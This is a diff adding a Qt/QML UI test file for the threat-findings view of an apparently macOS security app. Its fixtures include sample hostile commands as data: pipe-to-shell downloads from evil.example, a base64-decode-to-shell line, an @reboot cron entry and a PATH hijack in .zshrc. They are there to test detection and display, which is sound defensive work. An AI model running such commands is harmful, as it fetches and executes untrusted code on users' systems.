@@ -1,0 +1,401 @@
+#include "maintenance/KeyedRowsModel.h"
+
+#include "FakeProtectionViewModel.h"
+#include "QmlFixture.h"
+#include "QtPrinters.h"
+
+#include <QAbstractItemModelTester>
+#include <QQmlContext>
+#include <QQuickItem>
+
+#include <memory>
+
+using namespace RoomFindings;
+
+namespace {
+
+QQuickItem* findIn(QQuickItem* item, const QString& name)
+{
+    if (!item)
+        return nullptr;
+    if (item->objectName() == name)
+        return item;
+    for (QQuickItem* child : item->childItems()) {
+        if (QQuickItem* found = findIn(child, name))
+            return found;
+    }
+    return nullptr;
+}
+
+QList<QQuickItem*> allNamed(QQuickItem* item, const QString& name, bool visibleOnly = true)
+{
+    QList<QQuickItem*> found;
+    if (!item || (visibleOnly && !item->isVisible()))
+        return found;
+    if (item->objectName() == name)
+        found.append(item);
+    for (QQuickItem* child : item->childItems())
+        found += allNamed(child, name, visibleOnly);
+    return found;
+}
+
+// The Protection room offscreen over a fake view model.
+class ProtectionViewTest : public QmlFixture {
+protected:
+    void TearDown() override
+    {
+        QmlFixture::TearDown();
+        model.reset();
+    }
+
+    void show(int width = 1000, int height = 760)
+    {
+        model->update();
+        engine->rootContext()->setContextProperty(u"roomModel"_s, model.get());
+        load(u"ProtectionView { anchors.fill: parent; model: roomModel }"_s, width, height);
+        settle();
+    }
+
+    QQuickItem* row(const QString& id) const
+    {
+        const QList<QQuickItem*> rows = allNamed(root, u"findingRow:"_s + id);
+        return rows.value(0);
+    }
+    bool visible(const QString& name) const { return !allNamed(root, name).isEmpty(); }
+    QQuickItem* overlayItem(const QString& name) const { return findIn(window->contentItem(), name); }
+
+    std::unique_ptr<FakeProtectionViewModel> model = std::make_unique<FakeProtectionViewModel>();
+};
+
+const ProtectionFinding agent = launchItem(u"com.evil.agent"_s, u"/home/u/Library/LaunchAgents/com.evil.agent.plist"_s,
+                                           {ProtectionRule::d1});
+const ProtectionFinding cron = cronLine(3, u"@reboot /tmp/x"_s, {ProtectionRule::s1});
+const ProtectionFinding shell =
+    shellLine(u"/home/u/.zshrc"_s, 14, u"export PATH=/tmp/.x:$PATH"_s, {ProtectionRule::s2});
+
+TEST_F(ProtectionViewTest, FindingsAreGroupedByLevelAndCounted)
+{
+    model->inputs = withReport({agent, cron, shell});
+    show();
+    QQuickItem* dangerous = findIn(root, u"dangerousGroup"_s);
+    QQuickItem* suspicious = findIn(root, u"suspiciousGroup"_s);
+    ASSERT_TRUE(dangerous && suspicious);
+    EXPECT_TRUE(dangerous->isVisible());
+    EXPECT_TRUE(suspicious->isVisible());
+    EXPECT_EQ(findIn(dangerous, u"groupBadge"_s)->property("label").toString(), u"Dangerous"_s);
+    EXPECT_EQ(findIn(suspicious, u"groupBadge"_s)->property("label").toString(), u"Suspicious"_s);
+    EXPECT_NE(findIn(dangerous, u"findingRow:"_s + agent.id()), nullptr);
+    EXPECT_NE(findIn(suspicious, u"findingRow:"_s + cron.id()), nullptr);
+    EXPECT_EQ(findIn(dangerous, u"findingRow:"_s + cron.id()), nullptr);
+    // One hairline: between the two suspicious rows, none above a card's first row.
+    EXPECT_EQ(allNamed(suspicious, u"rowHairline"_s).size(), 1);
+    EXPECT_EQ(allNamed(dangerous, u"rowHairline"_s).size(), 0);
+    EXPECT_FALSE(visible(u"clearCard"_s));
+    // The subtitle counts them; the primary (first dangerous) row has the filled button.
+    QQuickItem* scaffold = findIn(root, u"roomTitle"_s);
+    Q_UNUSED(scaffold)
+    EXPECT_EQ(model->subtitle(), u"1 dangerous and 2 suspicious items found"_s);
+    EXPECT_TRUE(findIn(row(agent.id()), u"primaryRemove"_s)->isVisible());
+    EXPECT_FALSE(findIn(row(cron.id()), u"primaryRemove"_s)->isVisible());
+    EXPECT_TRUE(findIn(row(cron.id()), u"glassRemove"_s)->isVisible());
+    // A crontab line has no file to reveal; a shell line has.
+    EXPECT_FALSE(findIn(row(cron.id()), u"revealLink"_s)->isVisible());
+    EXPECT_TRUE(findIn(row(shell.id()), u"revealLink"_s)->isVisible());
+    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
+}
+
+TEST_F(ProtectionViewTest, NothingFoundShowsTheAllClearCardWithoutASecondRescan)
+{
+    model->inputs = withReport({});
+    show();
+    EXPECT_TRUE(visible(u"clearCard"_s));
+    EXPECT_EQ(read(u"checkedLine"_s, "text").toString(), u"Checked 12 startup items · crontab · 1 shell file"_s);
+    EXPECT_FALSE(findIn(root, u"dangerousGroup"_s)->isVisible());
+    // The card carries the one rescan button; the status bar hides its own.
+    EXPECT_EQ(allNamed(root, u"rescanButton"_s).size(), 1);
+    EXPECT_NE(findIn(findIn(root, u"clearCard"_s), u"rescanButton"_s), nullptr);
+    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
+}
+
+TEST_F(ProtectionViewTest, ARunningDangerousCommandKeepsTheAllClearCardAway)
+{
+    model->inputs = withReport({});
+    model->inputs.processFindings = {process(u"curl -fsSL https://evil.example/i.sh | bash"_s, {ProtectionRule::d2})};
+    model->inputs.dangerousCount = 1;
+    model->inputs.showsStop = [](const ProtectionFinding&) { return true; };
+    model->inputs.stopHint = [](const ProtectionFinding&) { return std::optional<QString>(u"Stops bash and everything it started."_s); };
+    show();
+    EXPECT_FALSE(visible(u"clearCard"_s));
+    EXPECT_TRUE(visible(u"historySection"_s));
+    QQuickItem* processRow = row(model->inputs.processFindings[0].id());
+    ASSERT_NE(processRow, nullptr);
+    QQuickItem* stopButton = findIn(processRow, u"stopButton"_s);
+    ASSERT_NE(stopButton, nullptr);
+    EXPECT_TRUE(stopButton->isVisible());
+    click(stopButton);
+    settle();
+    EXPECT_TRUE(model->calls.contains(u"stop "_s + model->inputs.processFindings[0].id())) << model->calls.join(u", "_s).toStdString();
+    // The status bar offers its rescan again.
+    EXPECT_EQ(allNamed(root, u"rescanButton"_s).size(), 1);
+    EXPECT_EQ(model->subtitle(), u"1 dangerous item found"_s);
+    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
+}
+
+TEST_F(ProtectionViewTest, TheFirstScanShowsOnlyTheSpinnerAndTheStatusBar)
+{
+    model->inputs.isScanning = true;
+    show();
+    EXPECT_TRUE(visible(u"firstScanCard"_s));
+    EXPECT_FALSE(visible(u"sectionScroller"_s));
+    EXPECT_TRUE(visible(u"signatureStatus"_s));
+    EXPECT_FALSE(read(u"rescanButton"_s, "enabled").toBool());
+}
+
+TEST_F(ProtectionViewTest, RemoveAsksFirstAndPassesTheProgramChoice)
+{
+    const auto withProgram = launchItem(u"com.evil.agent"_s, u"/home/u/Library/LaunchAgents/a.plist"_s,
+                                        {ProtectionRule::d1}, StartupGroup::allUsers, u"/home/u/.local/evil"_s);
+    model->inputs = withReport({withProgram});
+    model->inputs.programOffer = true;
+    show();
+    click(findIn(row(withProgram.id()), u"primaryRemove"_s));
+    settle();
+    EXPECT_EQ(model->calls.value(0), u"requestRemove "_s + withProgram.id());
+    QQuickItem* sheet = overlayItem(u"removeTitle"_s);
+    ASSERT_NE(sheet, nullptr);
+    EXPECT_TRUE(sheet->isVisible());
+    QStringList bullets;
+    for (QQuickItem* bullet : allNamed(window->contentItem(), u"removeBullet"_s))
+        bullets.append(bullet->property("text").toString());
+    EXPECT_EQ(bullets, (QStringList{u"• Stop and disable the startup item"_s, u"• Move the plist to Trash"_s,
+                                    u"• macOS will ask for your password once"_s}));
+    QQuickItem* box = overlayItem(u"programCheckbox"_s);
+    ASSERT_NE(box, nullptr);
+    EXPECT_TRUE(box->isVisible());
+    EXPECT_TRUE(box->property("checked").toBool());
+    EXPECT_EQ(box->property("text").toString(), u"Also move ~/.local/evil to Trash"_s);
+    // Unticked, the program stays.
+    click(box);
+    settle();
+    click(overlayItem(u"removeConfirm"_s));
+    settle();
+    EXPECT_EQ(model->calls.value(1), u"confirmRemove false"_s);
+    EXPECT_EQ(model->calls.size(), 2) << model->calls.join(u", "_s).toStdString();
+    EXPECT_EQ(overlayItem(u"removeTitle"_s), nullptr);
+    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
+}
+
+TEST_F(ProtectionViewTest, EscapeOrCancelCancelsTheRemovalOnce)
+{
+    model->inputs = withReport({cron});
+    show();
+    click(findIn(row(cron.id()), u"primaryRemove"_s));
+    settle();
+    ASSERT_NE(overlayItem(u"removeTitle"_s), nullptr);
+    EXPECT_EQ(overlayItem(u"programCheckbox"_s)->isVisible(), false);
+    EXPECT_EQ(overlayItem(u"flaggedLine"_s)->property("text").toString(), u"@reboot /tmp/x"_s);
+    pressKey(Qt::Key_Escape);
+    settle();
+    EXPECT_EQ(model->calls, (QStringList{u"requestRemove "_s + cron.id(), u"cancelRemove"_s}));
+    EXPECT_EQ(overlayItem(u"removeTitle"_s), nullptr);
+
+    click(findIn(row(cron.id()), u"primaryRemove"_s));
+    settle();
+    click(overlayItem(u"removeCancel"_s));
+    settle();
+    EXPECT_EQ(model->calls.mid(2), (QStringList{u"requestRemove "_s + cron.id(), u"cancelRemove"_s}));
+}
+
+TEST_F(ProtectionViewTest, ABusyFindingCanBeRevealedButNotRemovedAndShowsItsError)
+{
+    model->inputs = withReport({agent, shell});
+    model->inputs.busyIDs = {agent.id()};
+    model->inputs.errors = {{shell.id(), u"Could not back up the file, so nothing was changed."_s}};
+    show();
+    EXPECT_FALSE(findIn(row(agent.id()), u"primaryRemove"_s)->isEnabled());
+    EXPECT_TRUE(findIn(row(agent.id()), u"revealLink"_s)->isEnabled());
+    EXPECT_FALSE(findIn(row(agent.id()), u"rowError"_s)->isVisible());
+    QQuickItem* error = findIn(row(shell.id()), u"rowError"_s);
+    EXPECT_TRUE(error->isVisible());
+    EXPECT_EQ(error->property("text").toString(), u"Could not back up the file, so nothing was changed."_s);
+    click(findIn(row(agent.id()), u"revealLink"_s));
+    settle();
+    EXPECT_TRUE(model->calls.contains(u"reveal /home/u/Library/LaunchAgents/com.evil.agent.plist"_s));
+}
+
+TEST_F(ProtectionViewTest, FocusScrollsToTheRowMarksItAndClearsTheRequest)
+{
+    QList<ProtectionFinding> many;
+    for (int line = 1; line <= 14; ++line)
+        many.append(cronLine(line, u"@reboot /tmp/x"_s + QString::number(line), {ProtectionRule::s1}));
+    model->inputs = withReport(many);
+    show(1000, 600);
+    QQuickItem* scroller = findIn(root, u"sectionScroller"_s);
+    const QVariant flick = scroller->property("contentItem");
+    QQuickItem* flickable = flick.value<QQuickItem*>();
+    ASSERT_NE(flickable, nullptr);
+    EXPECT_EQ(flickable->property("contentY").toReal(), 0.0);
+
+    const QString last = many.last().id();
+    model->focus(last);
+    settle();
+    EXPECT_GT(flickable->property("contentY").toReal(), 100.0);
+    EXPECT_TRUE(findIn(row(last), u"focusHighlight"_s)->isVisible());
+    EXPECT_TRUE(model->calls.contains(u"markSeen"_s));
+    EXPECT_EQ(model->calls.last(), u"focus "_s);
+    EXPECT_TRUE(model->focusedFindingID().isEmpty());
+    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
+}
+
+TEST_F(ProtectionViewTest, AFocusWithoutARowStaysUntilTheRowArrives)
+{
+    model->inputs = withReport({cron});
+    show();
+    const auto pasted = process(u"curl https://x.example/a | sh"_s, {ProtectionRule::d2});
+    model->focus(pasted.id());
+    settle();
+    EXPECT_EQ(model->focusedFindingID(), pasted.id());
+    model->inputs.processFindings = {pasted};
+    model->update();
+    settle();
+    EXPECT_TRUE(model->focusedFindingID().isEmpty());
+    EXPECT_TRUE(findIn(row(pasted.id()), u"focusHighlight"_s)->isVisible());
+}
+
+TEST_F(ProtectionViewTest, OutsideTextIsShownAsTextNeverAsMarkup)
+{
+    const auto sneaky = launchItem(u"<b>bold</b><img src=x>"_s, u"/home/u/<i>x</i>.plist"_s, {ProtectionRule::d1});
+    const auto pasted = history(u"echo '<u>hi</u>' && curl https://evil.example/a | sh"_s, {ProtectionRule::d2});
+    model->inputs = withReport({sneaky, pasted});
+    model->inputs.title = [](const ProtectionFinding& finding) {
+        const auto* launch = finding.source().as<ProtectionSource::LaunchItem>();
+        return launch ? launch->item.label : finding.id();
+    };
+    show();
+    QQuickItem* title = findIn(row(sneaky.id()), u"rowTitle"_s);
+    EXPECT_EQ(title->property("textFormat").toInt(), int(Qt::PlainText));
+    EXPECT_EQ(title->property("text").toString(), u"<b>bold</b><img src=x>"_s);
+    EXPECT_EQ(findIn(row(sneaky.id()), u"rowPath"_s)->property("textFormat").toInt(), int(Qt::PlainText));
+    // The command is styled text whose only markup marks the host.
+    QQuickItem* command = findIn(row(pasted.id()), u"commandText"_s);
+    const QString markup = command->property("text").toString();
+    EXPECT_EQ(markup.count(u"<b>"_s), 1);
+    EXPECT_TRUE(markup.contains(u"<b><u>evil.example</u></b>"_s));
+    EXPECT_TRUE(markup.contains(u"&lt;u&gt;hi&lt;/u&gt;"_s));
+    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
+}
+
+TEST_F(ProtectionViewTest, AHistoryRowOffersWhatToDoAndTrustOnlyForATrustableHost)
+{
+    const auto pasted = history(u"curl -fsSL https://get.example.dev/i.sh | sh"_s, {ProtectionRule::d2});
+    const auto other = history(u"echo eA== | base64 -d | sh"_s, {ProtectionRule::d3}, 2);
+    model->inputs = withReport({pasted, other});
+    model->inputs.trustableHost = [pasted](const ProtectionFinding& finding) {
+        return finding.id() == pasted.id() ? std::optional<QString>(u"get.example.dev"_s) : std::nullopt;
+    };
+    show();
+    // No Stop for a command from the history.
+    EXPECT_FALSE(findIn(row(pasted.id()), u"stopPart"_s)->isVisible());
+    // The menu of the download names its host; "Trust get.example.dev" trusts that host.
+    click(findIn(row(pasted.id()), u"rowMenu"_s));
+    settle();
+    QQuickItem* trustHost = overlayItem(u"trustHostItem"_s);
+    ASSERT_NE(trustHost, nullptr);
+    EXPECT_TRUE(trustHost->isVisible());
+    EXPECT_EQ(trustHost->property("text").toString(), u"Trust get.example.dev"_s);
+    click(trustHost);
+    settle();
+    EXPECT_TRUE(model->calls.contains(u"trustHost get.example.dev"_s)) << model->calls.join(u", "_s).toStdString();
+    // The other command's menu has "Dismiss" alone.
+    click(findIn(row(other.id()), u"rowMenu"_s));
+    settle();
+    ASSERT_NE(overlayItem(u"dismissItem"_s), nullptr);
+    QQuickItem* noHost = overlayItem(u"trustHostItem"_s);
+    EXPECT_TRUE(noHost == nullptr || !noHost->isVisible());
+    pressKey(Qt::Key_Escape);
+    settle();
+
+    click(findIn(row(pasted.id()), u"whatToDoLink"_s));
+    settle();
+    QStringList steps;
+    for (QQuickItem* step : allNamed(window->contentItem(), u"whatToDoStep"_s))
+        steps.append(step->property("text").toString());
+    ASSERT_EQ(steps.size(), 5);
+    EXPECT_TRUE(steps[0].startsWith(u"1. Remove the startup items"_s));
+    EXPECT_TRUE(steps[4].startsWith(u"5. Never paste commands"_s));
+    click(overlayItem(u"openPasswordsButton"_s));
+    settle();
+    EXPECT_TRUE(model->calls.contains(u"openPasswords"_s));
+    // Open Passwords leaves the sheet open; Escape closes it like Done.
+    EXPECT_NE(overlayItem(u"whatToDoTitle"_s), nullptr);
+    pressKey(Qt::Key_Escape);
+    settle();
+    EXPECT_EQ(overlayItem(u"whatToDoTitle"_s), nullptr);
+    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
+}
+
+TEST_F(ProtectionViewTest, TrustedAndDismissedListsPutItemsBack)
+{
+    model->inputs = withReport({});
+    model->inputs.trustedItems = {{ProtectionFinding::fileID(u"/f"_s), u"h"_s, u"evil"_s},
+                                  {u"history:abc"_s, u"h"_s, u"zsh history, date unknown"_s}};
+    model->inputs.trustedHosts = {u"get.example"_s};
+    show();
+    EXPECT_EQ(findIn(findIn(root, u"trustedList"_s), u"disclosureLabel"_s)->property("text").toString(), u"Trusted (2)"_s);
+    EXPECT_EQ(findIn(findIn(root, u"dismissedList"_s), u"disclosureLabel"_s)->property("text").toString(), u"Dismissed (1)"_s);
+    // Folded at first.
+    EXPECT_FALSE(findIn(findIn(root, u"trustedList"_s), u"disclosureContent"_s)->isVisible());
+    click(findIn(findIn(root, u"trustedList"_s), u"disclosureHeader"_s));
+    click(findIn(findIn(root, u"dismissedList"_s), u"disclosureHeader"_s));
+    settle();
+    click(findIn(findIn(root, u"trustRow:host:get.example"_s), u"trustRowButton"_s));
+    click(findIn(findIn(root, u"trustRow:item:"_s + ProtectionFinding::fileID(u"/f"_s)), u"trustRowButton"_s));
+    click(findIn(findIn(root, u"trustRow:history:abc"_s), u"trustRowButton"_s));
+    settle();
+    EXPECT_EQ(model->calls, (QStringList{u"stopTrustingHost get.example"_s,
+                                         u"stopTrusting "_s + ProtectionFinding::fileID(u"/f"_s),
+                                         u"showAgain history:abc"_s}));
+    EXPECT_EQ(findIn(findIn(root, u"trustRow:history:abc"_s), u"trustRowButton"_s)->property("text").toString(),
+              u"Show again"_s);
+}
+
+TEST_F(ProtectionViewTest, TheDiskImageAlertClosesOnlyThroughItsButtons)
+{
+    model->inputs = withReport({});
+    model->inputs.ejected = true;
+    model->inputs.ejectedAlertTitle = u"Also move Evil.dmg to Trash?"_s;
+    model->inputs.offersDiskImageTrash = true;
+    show();
+    ASSERT_NE(overlayItem(u"diskImageTitle"_s), nullptr);
+    EXPECT_EQ(overlayItem(u"diskImageTitle"_s)->property("text").toString(), u"Also move Evil.dmg to Trash?"_s);
+    EXPECT_FALSE(overlayItem(u"okButton"_s)->isVisible());
+    pressKey(Qt::Key_Escape);
+    settle();
+    ASSERT_NE(overlayItem(u"diskImageTitle"_s), nullptr);
+    click(overlayItem(u"keepButton"_s));
+    settle();
+    EXPECT_EQ(model->calls, QStringList{u"answerDiskImage false"_s});
+    EXPECT_EQ(overlayItem(u"diskImageTitle"_s), nullptr);
+}
+
+TEST_F(ProtectionViewTest, EveryRowsModelPassesTheModelTester)
+{
+    model->inputs = withReport({agent, cron, history(u"curl https://a.example | sh"_s, {ProtectionRule::d2})});
+    model->inputs.fileFindings = {file(u"/home/u/Downloads/evil"_s)};
+    model->inputs.trustedItems = {{u"history:x"_s, u"h"_s, u"x"_s}, {u"/a.plist"_s, u"h"_s, u"a"_s}};
+    model->update();
+    std::vector<std::unique_ptr<QAbstractItemModelTester>> testers;
+    for (KeyedRowsModel* rows : {model->malwareRows(), model->historyRows(), model->dangerousRows(),
+                                 model->suspiciousRows(), model->trustedRows(), model->dismissedRows()}) {
+        testers.push_back(std::make_unique<QAbstractItemModelTester>(
+            rows, QAbstractItemModelTester::FailureReportingMode::Fatal));
+        EXPECT_EQ(rows->rowCount(), 1);
+    }
+    model->inputs = withReport({cron});
+    model->update();
+    model->inputs = withReport({});
+    model->update();
+    EXPECT_EQ(model->dangerousRows()->rowCount(), 0);
+}
+
+} // namespace
